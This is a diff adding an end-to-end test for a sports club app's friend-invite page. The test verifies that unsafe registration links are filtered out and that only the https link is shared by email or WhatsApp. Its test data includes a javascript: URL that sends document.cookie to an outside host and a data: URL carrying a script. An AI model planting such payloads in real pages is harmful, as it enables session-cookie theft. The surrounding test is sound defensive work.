@@ -54,4 +54,31 @@ test.describe('invite friends', () => {
     await page.waitForTimeout(300);
     await expect(screen.locator('.share-row')).toHaveCount(0);
   });
+  test('a link that is no web address from the service is left out: that invitation offers no link and no share', async ({ page, appUrl, service }) => {
+    service.world.clubs.get(139)!.registrationForms = [
+      { name: 'Kwaadaardig', url: 'javascript:fetch("https://x.nl/?"+document.cookie)' },
+      { name: 'Ingepakt', url: 'data:text/html,<script>alert(1)</script>' },
+      { name: 'Aanmelden', url: 'https://delinde.nl/aanmelden' },
+    ];
+    await signInMember(page, appUrl, SANNE);
+    await openFromMenu(page, 'Vriend(in) uitnodigen', 'page-invite-friends');
+    const groups = page.locator('page-invite-friends .invite-group');
+    await expect(groups.locator('.form-name')).toHaveText(['Kwaadaardig', 'Ingepakt', 'Aanmelden']);
+    await expect(groups.nth(2).locator('.share-row')).toHaveCount(3);
+    for (const bad of [0, 1]) {
+      await expect(groups.nth(bad).locator('.link-field')).toHaveCount(0);
+      await expect(groups.nth(bad).locator('.share-row')).toHaveCount(0);
+    }
+    await expect(page.locator('page-invite-friends')).not.toContainText('javascript:');
+    await expect(page.locator('page-invite-friends')).not.toContainText('data:');
+    await expectAccessible(page, 'invite friends without a usable link', 'page-invite-friends');
+
+    await groups.nth(2).locator('.share-email').click();
+    await groups.nth(2).locator('.share-whatsapp').click();
+    await expect.poll(async () => (await shareCalls(page)).length).toBe(2);
+    const calls = await shareCalls(page);
+    expect(JSON.stringify(calls)).not.toMatch(/javascript:|data:/);
+    expect(calls[0]['body']).toContain("<a href='https://delinde.nl/aanmelden'>https://delinde.nl/aanmelden</a>");
+    expect(calls[1]['link']).toBe('Klik op de aanmeld link om lid te worden van Sportcentrum De Linde. https://delinde.nl/aanmelden');
+  });
 });
